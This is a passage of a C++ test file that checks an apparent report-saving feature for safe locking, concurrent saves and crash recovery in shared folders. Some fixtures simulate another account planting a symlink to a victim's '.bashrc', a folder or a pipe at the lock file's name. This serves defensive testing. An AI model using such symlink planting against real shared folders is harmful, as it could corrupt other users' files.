  {"another account's lock file, closed to others",
   [](const String& S, const String&) { PlantAs(S + QStringLiteral("/.velmora.lock"), "", 0600); },
   "её файл блокировки «.velmora.lock» закрыт для записи"},
  {"a link to the victim's file at the lock file's name",
   [](const String& S, const String& B) {
     LinkAs(B + QStringLiteral("/victim/.bashrc"), S + QStringLiteral("/.velmora.lock"));
   },
   "её файл блокировки «.velmora.lock» — не обычный файл"},
  {"a folder at the lock file's name",
   [](const String& S, const String&) {
     const QByteArray P = QFile::encodeName(S + QStringLiteral("/.velmora.lock"));
     ASSERT_EQ(::mkdir(P.constData(), 0777), 0);
     ASSERT_EQ(::lchown(P.constData(), Planter, Planter), 0);
   },
   "её файл блокировки «.velmora.lock» — не обычный файл"},
  {"a pipe at the lock file's name",
   [](const String& S, const String&) {
     const QByteArray P = QFile::encodeName(S + QStringLiteral("/.velmora.lock"));
     ASSERT_EQ(::mkfifo(P.constData(), 0666), 0);
     ASSERT_EQ(::chmod(P.constData(), 0666), 0);
     ASSERT_EQ(::lchown(P.constData(), Planter, Planter), 0);
   },
   "её файл блокировки «.velmora.lock» — не обычный файл"},
  {"a folder given to another account, no lock file in it",
   [](const String& S, const String&) {
     ASSERT_EQ(::chown(QFile::encodeName(S).constData(), Planter, Planter), 0);
     ASSERT_EQ(::chmod(QFile::encodeName(S).constData(), 0755), 0);
   },
   "нет прав на запись в папку"},
  {"a file system whose lock service is down",
   [](const String&, const String&) { qputenv("VELMORA_SHIM_NO_LOCKS", "1"); },
   "файловая система не даёт в ней блокировок"},
};

// A shared folder (0777, no sticky bit) beside a victim's home.
struct TLockFolder {
  TLockFolder()
  {
    ::chmod(QFile::encodeName(Base.path()).constData(), 0755);
    QDir().mkpath(Base.filePath(QStringLiteral("victim")));
    QDir().mkpath(Shared);
    ::chmod(QFile::encodeName(Shared).constData(), 0777);
    Plant(Base.filePath(QStringLiteral("victim/.bashrc")), "export SAFE=1\n", 0644);
  }

  QTemporaryDir Base;
  String Shared = Base.filePath(QStringLiteral("shared"));
};

} // namespace

// On a file system that locks no folder (a network one) a save locks the
// file ".velmora.lock" in it instead. One that cannot lock its folder at all
// is refused, saying why in Russian and naming the chosen file, and leaves
// the old set and everything beside it as they were: every kind, saved by
// one account over its own earlier set in a shared folder where another
// account planted something at the lock file's name, or which it may no
// longer write, or where no lock is given. A lock file another account's
// save made there holds the folder for this account's saves too.
TEST_F(ChosenNameSet, ASaveThatCannotLockItsFolderIsRefusedAndPlacesNothing)
{
  RegisterQRExportFilters();
  if (::geteuid() != 0)
    GTEST_SKIP() << "saving and planting as other accounts needs root";
  ASSERT_TRUE(QFileInfo::exists(NoLinkShim())) << NoLinkShim().toStdString();
  QTemporaryDir Work;   // where some kinds write their sources, as either account
  ASSERT_EQ(::chmod(QFile::encodeName(Work.path()).constData(), 0777), 0);
  const mode_t Umask = ::umask(022);
  const ScopeExit Back([Umask] {
    SaveRound = 0;
    SaveAsUser = 0;
    ::setfsuid(0);
    ::umask(Umask);
    qunsetenv("LD_PRELOAD");
    qunsetenv("VELMORA_CHOSEN_AS_USER");
    qunsetenv("VELMORA_SHIM_NO_LOCKS");
  });
  const QByteArray Preload = PreloadedWithShim();
  // The set an account had saved there, as round 2, on a folder lock.
  const auto SaveOldSet = [&](const TSaveKind& Kind, const String& Path) {
    SaveRound = 2;
    SaveAsUser = Saver;
    ::setfsuid(Saver);
    const String Error = SaveError(Kind, Path);
    ::setfsuid(0);
    SaveAsUser = 0;
    ASSERT_TRUE(Error.isEmpty()) << Error.toStdString();
  };
  // A child on the lockless file system saves round 3 as Account.
  const auto SaveAs = [&](uid_t Account, const TSaveKind& Kind, const String& Path) {
    SaveRound = 3;
    qputenv("LD_PRELOAD", Preload);
    qputenv("VELMORA_CHOSEN_AS_USER", QByteArray::number(Account));
    const TChildRun Run = RunChild(Kind, Path, Work.path(), {});
    qunsetenv("LD_PRELOAD");
    qunsetenv("VELMORA_CHOSEN_AS_USER");
    return Run;
  };
  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
    for (const TLockBlock& Block : LockBlocks) {
      SCOPED_TRACE(std::string(Kind.Name) + ", " + Block.Name);
      const TLockFolder Folder;
      const String Path = Folder.Shared + QStringLiteral("/r.htm");
      SaveOldSet(Kind, Path);
      Block.Make(Folder.Shared, Folder.Base.path());
      const auto Before = FolderState(Folder.Base.path());
      const TChildRun Run = SaveAs(Saver, Kind, Path);
      qunsetenv("VELMORA_SHIM_NO_LOCKS");
      const String Refusal = QStringLiteral("REFUSED: Файл «%1» не сохранён: папку не удалось заблокировать от "
                                            "других сохранений в неё (%2).\n")
                               .arg(Path, QString::fromUtf8(Block.Cause));
      EXPECT_TRUE(Run.Out.contains(Refusal)) << "want " << Refusal.toStdString() << "got " << Run.Out.toStdString();
      auto After = FolderState(Folder.Base.path());
      // Where nothing can be locked, the lock file the save made stays, as
      // on any such file system: it is never read, and another save may hold it.
      if (!Before.count("shared/.velmora.lock"))
        After.erase("shared/.velmora.lock");
      EXPECT_EQ(After, Before) << "the old set byte-equal, nothing made, nothing outside touched";
    }
    // Another account saved its own file there first, on the lock file.
    SCOPED_TRACE(std::string(Kind.Name) + ", after another account's save");
    const TLockFolder Folder;
    const String Path = Folder.Shared + QStringLiteral("/r.htm");
    SaveOldSet(Kind, Path);
    const TChildRun Theirs = SaveAs(Planter, Kind, Folder.Shared + QStringLiteral("/theirs.htm"));
    ASSERT_TRUE(Theirs.Out.contains(QStringLiteral("SAVED"))) << Theirs.Out.toStdString();
    const auto Before = FolderState(Folder.Base.path());
    ASSERT_TRUE(Before.count("shared/.velmora.lock")) << "their save locked the lock file";
    const TChildRun Run = SaveAs(Saver, Kind, Path);
    EXPECT_TRUE(Run.Out.contains(QStringLiteral("SAVED"))) << Run.Out.toStdString();
    const auto After = FolderState(Folder.Base.path());
    for (const auto& [Name, What] : Before)
      if (Name == "shared/.velmora.lock" || QString::fromStdString(Name).startsWith(QStringLiteral("shared/theirs")))
        EXPECT_TRUE(After.count(Name) && After.at(Name) == What) << Name << ": theirs, left as it was";
  }
}

// Two saves of one name at once from two processes, 50 times into one
// folder: a file per page against a file per page of another page count
// and other pictures, and a file per page against one file. The second to
// place waits for the first: the folder then holds one whole set, the
// one's or the other's, byte for byte, and nothing of the other.
TEST_F(ChosenNameSet, TwoSavesOfOneNameAtOnceLeaveOneWholeSet)
{
  RegisterQRExportFilters();
  QTemporaryDir Work, Dir;
  const ScopeExit Back([] { SaveRound = 0; });
  const std::vector<TSaveKind> Kinds = SaveKinds(Work.path());
  const auto Kind = [&](const char* Name) {
    return *std::find_if(Kinds.begin(), Kinds.end(), [&](const TSaveKind& K) { return K.Name == std::string(Name); });
  };
  const TSaveKind One = Kind("HTML in one file"), Pages = Kind("HTML a file per page");
  const std::pair<TSaveKind, int> Pairs[][2] = {{{Pages, 2}, {Pages, 3}}, {{One, 2}, {Pages, 3}}};
  std::map<std::string, std::map<String, QByteArray>> Clean;
  for (const auto& P : Pairs)
    for (const auto& [Save, R] : P)
      Clean[std::string(Save.Name) + std::to_string(R)] = CleanSaveOfRound(Save, R, QStringLiteral("r.htm"));
  const String Path = Dir.filePath(QStringLiteral("r.htm"));
  std::map<std::string, int> Won;
  for (int Run = 0; Run < 50; ++Run) {
    SCOPED_TRACE("run " + std::to_string(Run));
    const auto& P = Pairs[Run % 2];
    QProcess Children[2];
    for (int I = 0; I < 2; ++I) {
      SaveRound = P[I].second;
      QStringList Command = PrepareChild(Children[I], P[I].first, Path, Work.path());
      Children[I].setProcessChannelMode(QProcess::MergedChannels);
      Children[I].start(Command.takeFirst(), Command);
    }
    for (QProcess& C : Children) {
      ASSERT_TRUE(C.waitForFinished(ProgramWaitMs));
      const String Out = String::fromUtf8(C.readAll());
      EXPECT_TRUE(Out.contains(QStringLiteral("SAVED"))) << Out.toStdString();
    }
    const auto Now = FolderFiles(Dir.path());
    std::string Which;
    for (const auto& [Save, R] : P)
      if (Now == Clean[std::string(Save.Name) + std::to_string(R)])
        Which = std::string(Save.Name) + ", round " + std::to_string(R);
    EXPECT_FALSE(Which.empty()) << "one whole set: " << Entries(Dir.path()).join(QLatin1Char(' ')).toStdString();
    ++Won[Which];
  }
  for (const auto& [Which, Count] : Won)
    std::printf("%s: %d\n", Which.c_str(), Count);
}

namespace {

const char* const ReadDir = "VELMORA_READ_DIR";
const char* const ReadStop = "VELMORA_READ_STOP";

// The round of a page (the mark its rows carry) or of a picture (its
// height); 0 when the file is not whole.
int PageRound(const QByteArray& Page)
{
  static const QRegularExpression Mark(QStringLiteral("Винт&nbsp;\\d+&nbsp;r(\\d+)"));
  const QRegularExpressionMatch M = Mark.match(QString::fromUtf8(Page));
  return Page.endsWith("</html>\r\n") && M.hasMatch() ? M.captured(1).toInt() : 0;
}

int PictureRound(const QByteArray& Jpeg)
{
  const QImage Picture = QImage::fromData(Jpeg, "JPEG");
  return Picture.isNull() ? 0 : Picture.height() - 20;
}

QStringList Links(const QByteArray& Page, const char* Pattern)
{
  QStringList Found;
  const QRegularExpression Link(QString::fromLatin1(Pattern));
  for (auto It = Link.globalMatch(QString::fromUtf8(Page)); It.hasNext();)
    Found << QString::fromUtf8(QByteArray::fromPercentEncoding(It.next().captured(1).toUtf8()));
  return Found;
}

} // namespace

// The reader's part of the test below: opens the first page again and again
// and follows its "Next page" links to the last, reading every picture of
// each page on the way, while saves replace the set. It prints each thing
// it met that the placing order rules out, and a count.
TEST_F(ChosenNameChild, ReadTheFirstPageOnward)
{
  const String Dir = qEnvironmentVariable(ReadDir);
  if (Dir.isEmpty())
    GTEST_SKIP() << "run by ChosenNameSet.AReaderOfTheFirstPageNeverMeetsAnOlderFileThanOneItRead";
  const String Stop = qEnvironmentVariable(ReadStop);
  const String First = Dir + QStringLiteral("/r1.html");
  Integer Reads = 0, Mixed = 0, Gone = 0, Faults = 0;
  auto Fault = [&](const std::string& What) {
    ++Faults;
    std::printf("FAULT %s\n", What.c_str());
  };
  while (!QFileInfo::exists(Stop)) {
    QByteArray Page = Bytes(First);
    int Round = PageRound(Page);
    const int Opened = Round;
    if (!Round) {
      Fault("the first page missing or not whole: " + std::to_string(Page.size()) + " bytes");
      ::usleep(1000);
      continue;
    }
    ++Reads;
    for (int Step = 0; Step < 100; ++Step) {
      for (const String& Src : Links(Page, "<img src=\"([^\"]+)\"")) {
        const int Of = PictureRound(Bytes(Dir + QChar('/') + Src));
        if (Of < Round)
          Fault(Src.toStdString() + " of round " + std::to_string(Of) + " linked from a page of round " +
                std::to_string(Round));
      }
      const QStringList Next = Links(Page, "<a href=\"([^\"]+)\">Next page</a>");
      if (Next.isEmpty())
        break;
      Page = Bytes(Dir + QChar('/') + Next.front());
      const int NextRound = PageRound(Page);
      if (NextRound > Opened)
        ++Mixed;
      if (NextRound >= Round) {
        Round = NextRound;
        continue;
      }
      // Only a newer set, already in place from its first page, takes
      // away a page an older one had.
      if (Page.isEmpty() && PageRound(Bytes(First)) > Round) {
        ++Gone;
        break;
      }
      Fault(Next.front().toStdString() + " of round " + std::to_string(NextRound) + " (" +
            std::to_string(Page.size()) + " bytes) after a page of round " + std::to_string(Round));
      break;
    }
  }
  std::printf("READ %lld MIXED %lld GONE %lld FAULTS %lld\n", (long long)Reads, (long long)Mixed, (long long)Gone,
              (long long)Faults);
  std::fflush(stdout);
}

// Saves of a report a file per page with its picture, into one folder
// again and again (each round other rows, another picture, two, four or
// six pages), their renames slowed so that placing takes a while, every
// other one killed at a random moment of its placing; a reader opens the
// first page meanwhile and follows its links. What is guaranteed:
// - a file a reader opens is whole;
// - what a page links onward to (its pictures, the next page) is of its
//   round or newer: the files a page links to take their names before it
//   and the first page last, so a reader never meets an older file after a
//   newer one (a mix of rounds is met, an older page then newer ones);
// - a page an older set had is gone only once a newer first page stands;
// - after a kill during placing, the next save's tidying finishes the
//   killed set: the folder holds exactly what that round's save leaves.
TEST_F(ChosenNameSet, AReaderOfTheFirstPageNeverMeetsAnOlderFileThanOneItRead)
{
  RegisterQRExportFilters();
  QTemporaryDir Work, Dir;
  const ScopeExit Back([] { SaveRound = 0; });
  const std::vector<TSaveKind> Kinds = SaveKinds(Work.path());
  const TSaveKind Pages =
    *std::find_if(Kinds.begin(), Kinds.end(), [](const TSaveKind& K) { return K.PageFiles; });
  const String Path = Dir.filePath(QStringLiteral("r.htm"));
  const int FirstRound = 4, Rounds = 12;
  std::map<int, std::map<String, QByteArray>> Clean;
  for (int R = FirstRound; R < FirstRound + Rounds; ++R)
    Clean[R] = CleanSaveOfRound(Pages, R, QStringLiteral("r.htm"));
  SaveRound = FirstRound;
  ASSERT_EQ(SaveError(Pages, Path), String());
  ASSERT_EQ(FolderFiles(Dir.path()), Clean[FirstRound]);

  QProcess Reader;
  QProcessEnvironment ReaderEnv = QProcessEnvironment::systemEnvironment();
  ReaderEnv.insert(QString::fromLatin1(ReadDir), Dir.path());
  ReaderEnv.insert(QString::fromLatin1(ReadStop), Work.filePath(QStringLiteral("stop")));
  ReaderEnv.remove(QStringLiteral("GTEST_OUTPUT"));
  Reader.setProcessEnvironment(ReaderEnv);
  Reader.setProcessChannelMode(QProcess::MergedChannels);
  Reader.start(QFile::symLinkTarget(QStringLiteral("/proc/self/exe")),
               {QStringLiteral("--gtest_filter=ChosenNameChild.ReadTheFirstPageOnward")});
  ASSERT_TRUE(Reader.waitForStarted());

  std::mt19937 Rng(std::random_device{}());
  Integer KilledPlacing = 0;
  for (int R = FirstRound + 1; R < FirstRound + Rounds; ++R) {
    SCOPED_TRACE("round " + std::to_string(R));
    SaveRound = R;
    const bool Kill = R % 2 == 0;
    // Each rename of the save 20 ms slower; the save and its tracer one
    // group, killed together.
    QProcess Child;
    QStringList Command = QStringList{QStringLiteral("strace"), QStringLiteral("-f"), QStringLiteral("-qq"),
                                      QStringLiteral("-o"), QStringLiteral("/dev/null"), QStringLiteral("-e"),
                                      QStringLiteral("trace=rename,renameat,renameat2"), QStringLiteral("-e"),
                                      QStringLiteral("inject=rename,renameat,renameat2:delay_exit=20000")} +
                          PrepareChild(Child, Pages, Path, Work.path());
    Child.setChildProcessModifier([] { ::setpgid(0, 0); });
    Child.setProcessChannelMode(QProcess::MergedChannels);
    Child.start(Command.takeFirst(), Command);
    ASSERT_TRUE(Child.waitForStarted());
    if (Kill) {
      // The record of the new set is there once placing begins.
      const QStringList Before = RawEntries(Dir.path()).filter(QStringLiteral(".set"));
      QElapsedTimer Clock;
      Clock.start();
      while (Child.state() == QProcess::Running && Clock.elapsed() < 60000 &&
             RawEntries(Dir.path()).filter(QStringLiteral(".set")) == Before)
        ::usleep(1000);
      ::usleep(useconds_t(std::uniform_int_distribution<int>(0, 300)(Rng)) * 1000);
      if (Child.state() == QProcess::Running) {
        ::kill(-pid_t(Child.processId()), SIGKILL);
        ++KilledPlacing;
      }
    }
    ASSERT_TRUE(Child.waitForFinished(ProgramWaitMs));
    const String Out = String::fromUtf8(Child.readAll());
    // The killed save's lock goes with its process; the set is finished.
    FinishKilledSaves(Dir.path());
    if (!Kill) {
      EXPECT_TRUE(Out.contains(QStringLiteral("SAVED"))) << Out.toStdString();
    }
    EXPECT_EQ(FolderFiles(Dir.path()), Clean[R]) << "the round's set whole, nothing of another: "
                                                  << Entries(Dir.path()).join(QLatin1Char(' ')).toStdString();
  }
  QFile(Work.filePath(QStringLiteral("stop"))).open(QIODevice::WriteOnly);
  ASSERT_TRUE(Reader.waitForFinished(ProgramWaitMs));
  const String Told = String::fromUtf8(Reader.readAll());
  std::printf("%s", Told.toUtf8().constData());
  static const QRegularExpression Fault(QStringLiteral("^FAULT "), QRegularExpression::MultilineOption);
  EXPECT_FALSE(Told.contains(Fault)) << Told.toStdString();
  static const QRegularExpression Counts(QStringLiteral("READ (\\d+) MIXED (\\d+)"));
  const QRegularExpressionMatch M = Counts.match(Told);
  ASSERT_TRUE(M.hasMatch()) << Told.toStdString();
  EXPECT_GT(M.captured(1).toInt(), 100) << "the reader read while the sets were placed";
  EXPECT_GT(KilledPlacing, 0) << "some saves were killed while their files took their names";
  std::printf("saves killed while placing: %lld of %d\n", (long long)KilledPlacing, Rounds - 1);
}
